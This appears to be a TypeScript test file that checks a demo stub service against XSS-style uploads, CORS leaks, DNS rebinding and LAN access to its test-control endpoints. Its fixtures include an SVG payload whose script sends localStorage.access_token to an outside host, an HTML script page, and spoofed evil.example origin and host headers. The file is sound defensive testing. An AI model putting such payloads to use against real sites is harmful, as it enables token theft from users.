// What a browser may reach: the demo serves the app and the stand-in from one
// origin, so an uploaded file must never run as a page there, and the test
// controls must answer no one but a client on this machine.
import assert from 'node:assert/strict';
import { request as httpRequest } from 'node:http';
import { networkInterfaces } from 'node:os';
import { describe, it } from 'node:test';

import { startStubService } from '../src/server';
import { answerOf, photoBytes, upload, withService } from './helpers';

const client = withService({ password: 'demo1234' });

const SVG = Buffer.from(
  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x/"+localStorage.access_token)</script></svg>',
);
const JPEG = Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.from('jpeg')]);

describe('uploads', () => {
  for (const [name, bytes, filename] of [
    ['an .svg', SVG, 'logo.svg'],
    ['an SVG under a .jpg name', SVG, 'IMG_1.jpg'],
    [
      'an SVG behind an XML declaration',
      Buffer.concat([Buffer.from('<?xml version="1.0"?>\n'), SVG]),
      'a.png',
    ],
    ['a compressed .svgz', Buffer.from([0x1f, 0x8b, 0x08]), 'a.svgz'],
  ] as const) {
    it(`refuses ${name} at upload`, async () => {
      const answer = await upload(client, bytes, filename);
      assert.equal(answer.status, 400);
      assert.deepEqual(answer.json, { detail: 'SVG images are not accepted' });
    });
  }

  it('serves an image as that image, with nosniff and a sandbox with nothing allowed', async () => {
    for (const [bytes, type] of [
      [photoBytes(40), 'image/png'],
      [JPEG, 'image/jpeg'],
    ] as const) {
      const { json } = await upload(client, bytes, 'photo');
      const served = await client.get(json.path);
      assert.equal(served.status, 200);
      assert.equal(served.headers.get('content-type'), type);
      assert.equal(served.headers.get('x-content-type-options'), 'nosniff');
      assert.equal(served.headers.get('content-security-policy'), "sandbox; default-src 'none'");
    }
  });

  it('stores a file that is no image for the analysis, but never serves it', async () => {
    const page = Buffer.from('<html><script>alert(1)</script></html>');
    const { status, json } = await upload(client, page, 'page.html');
    assert.equal(status, 200);
    const served = await client.get(json.path);
    assert.equal(served.status, 404);
    assert.equal(served.headers.get('x-content-type-options'), 'nosniff');
    assert.equal(served.headers.get('content-security-policy'), "sandbox; default-src 'none'");
    const analysis = await client.api('POST', '/ai/analyze-product', {
      body: { image_paths: [json.path], prompt: null },
    });
    assert.equal(analysis.status, 200);
  });
});

/** A raw request, so the Host and Origin headers are what the test says. */
function raw(
  url: string,
  path: string,
  headers: Record<string, string>,
  method = 'GET',
): Promise<{ status: number; headers: Record<string, unknown>; text: string }> {
  return new Promise((done, fail) => {
    const req = httpRequest(new URL(path, url), { method, headers }, (res) => {
      let text = '';
      res.on('data', (c: Buffer) => (text += c.toString()));
      res.on('end', () => done({ status: res.statusCode ?? 0, headers: res.headers, text }));
    });
    req.once('error', fail);
    req.end();
  });
}

describe('the test controls', () => {
  it('keep every secret out of the state', async () => {
    await client.api('POST', '/settings/', {
      body: { openai_api_key: 'sk-plain-openai-key', shopee_partner_key: 'shopee-plain-key' },
    });
    const state = await client.get('/__stub/state');
    assert.equal(state.status, 200);
    for (const secret of ['demo1234', 'sk-plain-openai-key', 'shopee-plain-key', client.token]) {
      assert.ok(!state.text.includes(secret), secret);
    }
    assert.equal(state.json.settings.openai_api_key, '********');
    assert.equal('password' in state.json.account, false);
    // In-process tests still read them from the store.
    assert.equal(client.service.store.settings.openai_api_key, 'sk-plain-openai-key');
  });

  it('never carry CORS headers, not even to a preflight', async () => {
    const origin = { origin: 'http://127.0.0.1:8081' };
    const state = await raw(client.service.url, '/__stub/state', origin);
    assert.equal(state.status, 200);
    const preflight = await raw(
      client.service.url,
      '/__stub/reset',
      { ...origin, 'access-control-request-method': 'POST' },
      'OPTIONS',
    );
    for (const answer of [state, preflight]) {
      const cors = Object.keys(answer.headers).filter((h) => h.startsWith('access-control-'));
      assert.deepEqual(cors, []);
    }
  });

  for (const [name, headers] of [
    ['a page of another site', { origin: 'https://evil.example' }],
    ['a name rebound to this machine', { host: 'evil.example:8000' }],
    ['a LAN name', { host: '192.168.1.20:8000' }],
  ] as const) {
    it(`refuse ${name}`, async () => {
      for (const [method, path] of [
        ['GET', '/__stub/state'],
        ['POST', '/__stub/reset'],
      ] as const) {
        const answer = await raw(client.service.url, path, headers, method);
        assert.equal(answer.status, 404, `${method} ${path}`);
        assert.ok(!answer.text.includes('products'));
      }
    });
  }

  it('answer this machine by its loopback names', async () => {
    const port = client.service.port;
    for (const host of [`127.0.0.1:${port}`, `localhost:${port}`]) {
      assert.equal((await raw(client.service.url, '/__stub/state', { host })).status, 200, host);
    }
  });

  const lan = Object.values(networkInterfaces())
    .flat()
    .find((i) => i && i.family === 'IPv4' && !i.internal)?.address;
  it('refuse a client on another address', { skip: !lan && 'no LAN address here' }, async () => {
    const service = await startStubService({ host: '0.0.0.0', control: true });
    try {
      const answer = await answerOf(await fetch(`http://${lan}:${service.port}/__stub/state`));
      assert.equal(answer.status, 404);
      // The API itself still answers there (a phone on the network).
      const api = await fetch(`http://${lan}:${service.port}/api/v1/products/`);
      assert.equal(api.status, 401);
    } finally {
      await service.close();
    }
  });
});
